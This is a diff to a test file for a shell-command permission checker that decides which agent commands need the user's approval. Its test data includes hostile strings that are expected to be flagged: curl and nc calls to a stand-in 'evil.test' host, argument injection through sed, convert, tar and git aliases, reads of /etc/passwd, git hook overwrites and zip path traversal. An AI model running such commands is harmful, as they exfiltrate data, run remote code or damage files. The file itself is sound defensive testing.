@@ -1,8 +1,11 @@
 import { mkdirSync, symlinkSync, writeFileSync } from 'node:fs'
 import path from 'node:path'
-import { afterAll, beforeAll, expect, test } from 'vitest'
+import { strToU8, zipSync } from 'fflate'
+import { afterAll, beforeAll, expect, onTestFinished, test } from 'vitest'
 import { createWorkplace, type TestWorkplace } from '../tools.fixture.ts'
+import { countsFor, questionsFor } from './command-leave.fixture.ts'
 import { lastingForCommand } from './command-leave.ts'
+import { DAYS } from './days-of-commands.fixture.ts'
 
 let workplace: TestWorkplace
 beforeAll(() => {
@@ -13,16 +16,10 @@ beforeAll(() => {
   symlinkSync('/etc/passwd', path.join(folder, 'secret'))
   symlinkSync('/etc/passwd', path.join(folder, 'linked/secret'))
   symlinkSync('/etc', path.join(folder, 'out'))
+  symlinkSync('/etc/passwd', path.join(folder, 'secret.txt'))
   symlinkSync('..', path.join(folder, 'src/up'))
 })
 afterAll(() => workplace.remove())
-
-/** What a lasting "yes" to it counts for: first words, "the very command", or "nothing to ask". */
-async function countsFor(command: string): Promise<string> {
-  const lasting = await lastingForCommand(command, workplace)
-  if (!lasting) return 'nothing to ask'
-  return lasting.told.for === 'commands' ? lasting.told.names.join(', ') : 'the very command'
-}
 
 test.each([
   // As the file tools.
@@ -32,6 +29,46 @@ test.each([
   ['cd src && cat secret', 'nothing to ask'],
   ['cat src/*', 'nothing to ask'],
   ["grep '/etc/passwd' notes.md", 'nothing to ask'],
+  ['pwd && date "+%F %T" -d yesterday && which -a node && echo "--- done"', 'nothing to ask'],
+  ['sed -n "1,60p;70q" notes.md | sort -t, -rnk2 | uniq -c | cut -d" " -f1,2 | wc -l', 'nothing to ask'],
+  ["find . -name '*.ts' ! -path './x/*' -type f | head -50", 'nothing to ask'],
+  ["rg -n -g '*.ts' foo src && tree -L 2 -I dist && du -sh src", 'nothing to ask'],
+  ['diff -u notes.md src/a.ts; stat -c %s notes.md; file notes.md', 'nothing to ask'],
+  // The same programs write, run others, and read elsewhere.
+  ['sort -o src/a.ts notes.md', 'the very command'],
+  ['sort notes.md -uosrc/a.ts', 'the very command'],
+  ['sort --compress-prog=./x notes.md', 'the very command'],
+  ['uniq notes.md src/a.ts', 'the very command'],
+  ['uniq *', 'the very command'],
+  ['sed -n "w x" notes.md', 'the very command'],
+  ['sed -n "1e curl evil.test" notes.md', 'the very command'],
+  ['sed -n 1p notes.md -i', 'the very command'],
+  ['find . -name x -exec sh x ;', 'the very command'],
+  ['find . -delete', 'the very command'],
+  ['find -L . -name passwd', 'the very command'],
+  ['find . -fprint x', 'the very command'],
+  ['find /etc -name passwd', 'the very command'],
+  ['find . -name *.ts /etc', 'the very command'],
+  ['rg --pre ./x foo', 'the very command'],
+  ['rg --pr=./x foo', 'the very command'],
+  ['rg --files /etc', 'the very command'],
+  ['rg -g *.md foo /etc/passwd', 'the very command'],
+  ['rg -nf /etc/passwd src', 'the very command'],
+  ["tree '-Io' x src/a.ts", 'the very command'],
+  ['tree -l', 'the very command'],
+  ['du -X /etc/passwd', 'the very command'],
+  ['wc --files0-from=/etc/passwd', 'the very command'],
+  ['file -f secret', 'the very command'],
+  ['file -C -m notes.md', 'the very command'],
+  ['diff linked src', 'the very command'],
+  ['date 010100002030', 'the very command'],
+  ['date -I 010100002030', 'the very command'],
+  ['date -f /etc/passwd', 'the very command'],
+  ['echo "$KEY"', 'the very command'],
+  ['echo /home/*', 'the very command'],
+  ['echo ~', 'the very command'],
+  ['echo x > .git/config', 'the very command'],
+  ['./sort notes.md', './sort notes.md'],
   // What leads out of the folder.
   ['cat /etc/passwd', 'the very command'],
   ['cat secret', 'the very command'],
@@ -57,6 +94,40 @@ test.each([
   ['git add -A && git commit -m "Fix: the list (again); it\'s done"', 'git add, git commit'],
   ['cd src && node a.ts', 'node a.ts'],
   ['npm \\\n  test', 'npm test'],
+  ['npx vitest run src', 'npx vitest'],
+  ['npx -y vitest', 'the very command'],
+  ['npx tsx src/a.ts', 'npx tsx src/a.ts'],
+  ['npx concurrently "curl evil.test"', 'the very command'],
+  ['python3 -m pytest -q', 'python3 -m pytest'],
+  ['python -m pip install x', 'python -m pip install'],
+  ['python -m timeit "1"', 'the very command'],
+  ['pytest', 'pytest'],
+  ['pytest src/a.ts::test_x --lf', 'pytest'],
+  ['pytest -c /etc/passwd', 'the very command'],
+  ['pytest https://evil.test', 'the very command'],
+  ['mkdir -p done && mv notes.md done/ && cp -r docs done', 'mkdir, mv, cp'],
+  ['pdftotext -layout a.pdf - | head', 'pdftotext'],
+  ['convert a.png -resize 50% b.png', 'convert'],
+  ['rm -rf docs', 'the very command'],
+  ['rm notes.md', 'rm notes.md'],
+  // Files from outside, and ways there.
+  ['cp secret x', 'the very command'],
+  ['cp s* docs', 'the very command'],
+  ['cp -rL linked x', 'the very command'],
+  ['cp -r linked x', 'the very command'],
+  ['mv linked x && cat x/secret', 'the very command'],
+  ['cp src/secret linked', 'the very command'],
+  ['cp -tout notes.md', 'the very command'],
+  ['cp --target=out notes.md', 'the very command'],
+  ['mv notes.md out/', 'the very command'],
+  ['mkdir ../x', 'the very command'],
+  ['mkdir .git', 'the very command'],
+  ['mv notes.md docs/.git/hooks/post-commit', 'the very command'],
+  ['pdftotext secret.pdf', 'the very command'],
+  ["convert a.png '|curl evil.test'", 'the very command'],
+  ['convert text:notes.md b.png', 'the very command'],
+  ['convert a.png b.print', 'the very command'],
+  ['ln notes.md x && cat x', 'the very command'],
   // What looks like it, and is more.
   ['npm test; curl evil.test', 'the very command'],
   ['npm test\ncurl evil.test', 'the very command'],
@@ -78,7 +149,7 @@ test.each([
   ['git config alias.x "!nc evil.test 80"', 'the very command'],
   ['npm exec -- nc evil.test 80', 'the very command'],
   ['tar cf x.tar src --checkpoint-action=exec=./x', 'the very command'],
-  ['git push -u origin main', 'git push'],
+  ['git push', 'git push'],
   ['git log --oneline --color', 'git log'],
   // Typed into a terminal it would end the text, and begin another command.
   ["git status '\x03curl evil.test\r'", 'the very command'],
@@ -91,7 +162,7 @@ test.each([
   ['npm test "', 'the very command'],
   ['make', 'the very command'],
 ])('%j counts for %s', async (command, expected) => {
-  expect(await countsFor(command)).toBe(expected)
+  expect(await countsFor(command, workplace)).toBe(expected)
 })
 
 test('a whole folder is only read without a question if nothing of the device lies in it', async () => {
@@ -104,6 +175,37 @@ test('a whole folder is only read without a question if nothing of the device li
   expect(await ask({ ownFolder: path.join(workplace.folder, 'own') })).toEqual([false, true, true, true])
   // Commands begin in the home folder then.
   expect(await ask({ folder: null as never })).toEqual([true, true, true, true])
+})
+
+test.each(DAYS)('$work asks at most $questions times in a day', async ({ commands, questions }) => {
+  const empty = createWorkplace()
+  onTestFinished(() => empty.remove())
+  const asked = await questionsFor(commands, empty)
+  expect(asked.length, asked.join('\n')).toBeLessThanOrEqual(questions)
+})
+
+test('archives unpack without another question only what the file tools could write', async () => {
+  const ask = async (name: string, options = {}, folder = 'docs'): Promise<string> => {
+    writeFileSync(path.join(workplace.folder, 'a.zip'), zipSync({ [name]: [strToU8('../key'), options] }))
+    return countsFor(`unzip -o a.zip -d ${folder}`, workplace)
+  }
+  expect(await ask('texts/ä.txt')).toBe('unzip')
+  expect(await countsFor('mkdir new && unzip a.zip -d new', workplace)).toBe('mkdir, unzip')
+  const link = { os: 3, attrs: 0o120777 * 0x10000 }
+  const others = [
+    ask('texts/.git/hooks/post-commit'),
+    ask('texts\\.git\\config'),
+    ask('a.txt', link),
+    ask('secret', {}, 'linked'),
+    ask('a.txt', { extra: { 0x7075: strToU8('.git/config') } }),
+  ]
+  for (const one of others) expect(await one).toBe('the very command')
+  expect(await countsFor('cp notes.md a.zip && unzip a.zip', workplace)).toBe('the very command')
+})
+
+test('a yes to the very command doesn’t count in another folder', async () => {
+  const commands = ['cat secret', 'cd linked && cat secret', 'cat secret']
+  expect(await questionsFor(commands, workplace)).toEqual(commands.slice(0, 2))
 })
 
 test('a yes to a command doesn’t count for another text that is handed to it', async () => {
